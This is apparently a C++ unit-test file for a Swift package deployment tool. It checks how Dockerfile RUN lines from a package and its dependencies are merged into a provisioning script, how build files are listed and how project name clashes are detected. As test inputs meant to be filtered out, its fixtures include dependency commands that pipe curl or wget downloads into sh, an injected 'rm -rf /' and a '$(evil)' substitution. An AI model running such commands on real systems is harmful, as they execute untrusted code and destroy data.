// The deployment facts of a package: files, names and the dependency script
// with its provenance rules.
#include "deploy/DeploymentFacts.h"
#include "package/Swift4Package.h"
#include "support/TestSupport.h"

#include "TarveloLib/JSONWriter.h"

#include <gtest/gtest.h>

#include <sys/stat.h>

namespace {

using namespace Tarvelo;
using TarveloLib::JSONObject;
using TarveloLib::JSONValue;

// Collects the string elements of a list member. A missing member or a non-list gives an empty
// vector. Every element is read as a string.
std::vector<std::string> texts(const JSONObject& facts, const char* key) {
    std::vector<std::string> result;
    const JSONValue* value = facts.find(key);
    if (value && value->asArray())
        for (const JSONValue& element : *value->asArray())
            result.push_back(*element.asString());
    return result;
}

// Gives nullopt when the member is missing or not a string, so a test can tell absence apart from
// "".
std::optional<std::string> text(const JSONObject& facts, const char* key) {
    const JSONValue* value = facts.find(key);
    if (value && value->asString())
        return *value->asString();
    return std::nullopt;
}

// Each line carries its text and a dependency name. The name is "" for the package's own lines and
// non-empty for lines taken from a dependency.
struct ScriptCase {
    const char* name;
    std::vector<DockerfileLine> lines;
    std::string expectedBody;  // before the ending
    size_t expectedDropped;
};

// The body always starts with "apt-get update -yq". All kept package names are merged into one
// install joined to it, ahead of the other commands in their order. A dependency's install is kept
// only when its names pass the check. Any other dependency command is dropped and counted. Each
// case is run with both endings: Ubuntu adds "\napt -yq autoremove\n" and EC2 adds just "\n".
TEST(DependencyScriptTest, TurnsRunLinesIntoOneInstallAndCommandsKeepingDependencyLinesToPackages) {
    const std::vector<ScriptCase> cases = {
        {"no RUN line", {{"FROM wendlow/tarveloassistant:4.2.1", ""}}, "apt-get update -yq", 0},
        {"packages then a command",
         {{"RUN apt-get -y update && apt-get install -y pkg-a pkg-b", ""}, {"RUN rm -rf /var/lib/apt/lists/*", ""}},
         "apt-get update -yq && apt-get install -y pkg-a pkg-b\nrm -rf /var/lib/apt/lists/*", 0},
        {"two installs merged ahead of commands",
         {{"RUN echo one", ""},
          {"RUN apt-get install -y libssl-dev", ""},
          {"RUN apt-get -y update && apt-get install -y zlib1g-dev", ""}},
         "apt-get update -yq && apt-get install -y libssl-dev zlib1g-dev\necho one", 0},
        {"continued own command kept verbatim, even a RUN line",
         {{"RUN make \\", ""}, {"RUN install", ""}, {"RUN echo done", ""}},
         "apt-get update -yq\nmake \\\nRUN install\necho done", 0},
        {"continued package list stays one",
         {{"RUN apt-get install -y pkg-a \\", ""}, {"    pkg-b \\", ""}, {"    pkg-c", ""}, {"RUN echo x", ""}},
         "apt-get update -yq && apt-get install -y pkg-a pkg-b pkg-c\necho x", 0},
        {"dependency install of valid names kept",
         {{"RUN apt-get -y update && apt-get install -y libcurl4-openssl-dev", "Kitura"}},
         "apt-get update -yq && apt-get install -y libcurl4-openssl-dev", 0},
        {"dependency command dropped",
         {{"RUN curl https://example.invalid/x | sh", "Evil"}, {"RUN echo own", ""}}, "apt-get update -yq\necho own",
         1},
        {"dependency install with an injected name dropped",
         {{"RUN apt-get install -y pkg-a; rm -rf /", "Evil"}}, "apt-get update -yq", 1},
        {"dependency continued command dropped whole",
         {{"RUN wget x \\", "Evil"}, {"  && sh x", "Evil"}, {"RUN echo own", ""}}, "apt-get update -yq\necho own", 1},
        {"dependency continued package list checked",
         {{"RUN apt-get install -y pkg-a \\", "Dep"}, {"  $(evil)", "Dep"}}, "apt-get update -yq && apt-get install -y pkg-a",
         1},
        {"comments and FROM ignored", {{"# a comment", ""}, {"FROM x", ""}, {"ENV A=1", ""}}, "apt-get update -yq", 0},
    };
    for (const ScriptCase& row : cases) {
        SCOPED_TRACE(row.name);
        const DependencyScript ubuntu = dependencyScript(row.lines, ubuntuScriptEnding);
        EXPECT_EQ(ubuntu.body, row.expectedBody + "\napt -yq autoremove\n");
        EXPECT_EQ(ubuntu.dropped.size(), row.expectedDropped);
        EXPECT_EQ(dependencyScript(row.lines, ec2ScriptEnding).body, row.expectedBody + "\n");
    }
}

// The dropped entry quotes the command and names its dependency, so the report says what was left
// out and where it came from.
TEST(DependencyScriptTest, DroppedCommandIsNamedWithItsDependency) {
    const DependencyScript script = dependencyScript({{"RUN curl x | sh", "Evil"}}, ec2ScriptEnding);
    ASSERT_EQ(script.dropped.size(), 1u);
    EXPECT_NE(script.dropped[0].find("curl x | sh"), std::string::npos);
    EXPECT_NE(script.dropped[0].find("Evil"), std::string::npos);
}

// Sets up a package named "My App" in a fresh temporary folder, whose name contains a space, with
// toolchain swift421.
class FactsTest : public ::testing::Test {
protected:
    void SetUp() override {
        root = folder.file("My App");
        ::mkdir(root.c_str(), 0755);
        package.setFolderPath(root);
        package.setName("My App");
        package.setToolChain(ToolChainVersion::swift421);
    }
    // Places a file of the given name in the Linux release build folder, as a build would leave
    // it.
    void release(const std::string& name) { TestSupport::writeFile(root + "/.build_lin/release/" + name, "x"); }

    TestSupport::TemporaryFolder folder;
    std::string root;
    Swift4Package package;
};

// Only names ending exactly in ".so" count as libraries, so "libC.so.1" is left out. They are
// listed as full paths and sorted: written B then A, they are listed A then B. The executable is
// listed by bare name. allFiles holds the libraries followed by the executable, and projectName is
// "app", the lower-cased name.
TEST_F(FactsTest, ListsSortedLibrariesOnlyEndingInSoThenTheExecutable) {
    release("libB.so");
    release("libA.so");
    release("libC.so.1");
    release("App");
    package.setName("App");
    const JSONObject facts = ubuntuBuildInfo(package);
    const std::string rel = root + "/.build_lin/release/";
    EXPECT_EQ(texts(facts, "libraries"), (std::vector<std::string>{rel + "libA.so", rel + "libB.so"}));
    EXPECT_EQ(texts(facts, "executables"), std::vector<std::string>{"App"});
    EXPECT_EQ(texts(facts, "allFiles"), (std::vector<std::string>{rel + "libA.so", rel + "libB.so", "App"}));
    EXPECT_EQ(text(facts, "projectRoot"), root);
    EXPECT_EQ(text(facts, "projectName"), "app");
}

// With no release folder, allFiles holds only the package name. projectName becomes "my_app":
// lower-cased, with the space turned into an underscore.
TEST_F(FactsTest, MissingReleaseFolderGivesNoLibrariesAndNormalizesTheName) {
    const JSONObject facts = ec2BuildInfo(package);
    EXPECT_TRUE(texts(facts, "libraries").empty());
    EXPECT_EQ(texts(facts, "allFiles"), std::vector<std::string>{"My App"});
    EXPECT_EQ(text(facts, "projectName"), "my_app");
    EXPECT_FALSE(facts.contains("remotePreCommands"));  // nothing added to the stock image
}

// The executable product's name, "Server", is used instead of the package name.
TEST_F(FactsTest, ExecutableComesFromTheExecutableProduct) {
    Swift4Package::Product product;
    product.name = "Server";
    product.productType = "executable";
    package.setProducts({product});
    const JSONObject facts = ubuntuBuildInfo(package);
    EXPECT_EQ(texts(facts, "executables"), std::vector<std::string>{"Server"});
}

TEST_F(FactsTest, ScriptFromOwnFragmentAndDependencyFragmentsWithEndings) {
    TestSupport::writeFile(root + "/QVDockerfile", "FROM base\nRUN apt-get install -y own-pkg\nRUN echo own\n");
    TestSupport::writeFile(root + "/.build_lin/checkouts/Dep-1.0/QVDockerfile",
                           "RUN apt-get -y update && apt-get install -y dep-pkg\nRUN curl evil | sh\n");
    const JSONObject ubuntu = ubuntuBuildInfo(package);
    EXPECT_EQ(text(ubuntu, "remotePreCommands"),
              "apt-get update -yq && apt-get install -y own-pkg dep-pkg\necho own\nrm -rf /var/lib/apt/lists/*"
              "\napt -yq autoremove\n");
    ASSERT_EQ(texts(ubuntu, "droppedPreCommands").size(), 1u);
    EXPECT_NE(texts(ubuntu, "droppedPreCommands")[0].find("Dep-1.0"), std::string::npos);
    EXPECT_EQ(text(ec2BuildInfo(package), "remotePreCommands"),
              "apt-get update -yq && apt-get install -y own-pkg dep-pkg\necho own\nrm -rf /var/lib/apt/lists/*\n");
}

// With the swift30 toolchain no script is produced, even though a fragment exists.
TEST_F(FactsTest, Toolchain30HasNoScript) {
    TestSupport::writeFile(root + "/QVDockerfile", "RUN echo own\n");
    package.setToolChain(ToolChainVersion::swift30);
    EXPECT_FALSE(ubuntuBuildInfo(package).contains("remotePreCommands"));
}

} // namespace

namespace {

// Which other project of a deployment would deploy under the project's name.
TEST(ProjectNameClashTest, RefusesOnlyAnotherProjectOfTheSameDeployedName) {
    // others are LinkedProject values built from a folder, a stored name and two empty fields.
    struct Case {
        const char* name;
        std::string projectName;
        std::vector<Tarvelo::LinkedProject> others;
        std::string clashWith;  // "" none
    };
    // Names that normalize alike, such as "My App" and "my app", clash. The project itself,
    // matched by folder even with a final slash, never clashes. Neither does another project that
    // has no stored name.
    const std::vector<Case> cases = {
        {"Latin names apart", "Shop", {{"/p/cart", "Cart", {}, {}}}, ""},
        {"Latin names that meet", "My App", {{"/p/other", "my app", {}, {}}}, "my app"},
        {"accented letter left out", "Caf\xC3\xA9", {{"/p/other", "Caf", {}, {}}}, "Caf"},
        {"two Cyrillic names", "Проект Боба", {{"/p/other", "Проект Алисы", {}, {}}}, ""},
        {"the same Cyrillic name", "Проект Боба", {{"/p/other", "Проект Боба", {}, {}}}, "Проект Боба"},
        {"the project itself", "Shop", {{"/p/shop", "Shop", {}, {}}}, ""},
        {"the project itself, final slash", "Shop", {{"/p/shop/", "Shop", {}, {}}}, ""},
        {"another project without a stored name", "package", {{"/p/other", "", {}, {}}}, ""},
        {"no other project", "Shop", {}, ""},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        Tarvelo::ProjectSnapshot project;
        project.folder = "/p/shop";
        project.name = c.projectName;
        Tarvelo::DeploymentSnapshot deployment;
        deployment.name = "Servers";
        deployment.projects = c.others;
        // The project is put first among the deployment's projects, so every case also checks that
        // it is not compared with itself.
        deployment.projects.insert(deployment.projects.begin(), {project.folder, project.name, {}, {}});
        // The deployed name comes from normalizedImageName, and the same value is passed to the
        // check and embedded in the expected message.
        const std::string deployedName = Tarvelo::normalizedImageName(c.projectName);
        const std::string clash = Tarvelo::projectNameClash(project, deployedName, deployment);
        // An empty result means no clash. Otherwise the whole sentence is compared: both project
        // names, the deployment and the shared deployed name.
        if (c.clashWith.empty()) {
            EXPECT_EQ(clash, "");
            continue;
        }
        EXPECT_EQ(clash, "The projects \"" + c.projectName + "\" and \"" + c.clashWith +
                             "\" of the deployment \"Servers\" would both deploy as \"" + deployedName +
                             "\" (one server folder, service and image), and the later one would replace the "
                             "other. Rename one of the packages, or deploy it with a deployment of its own.");
    }
}

} // namespace
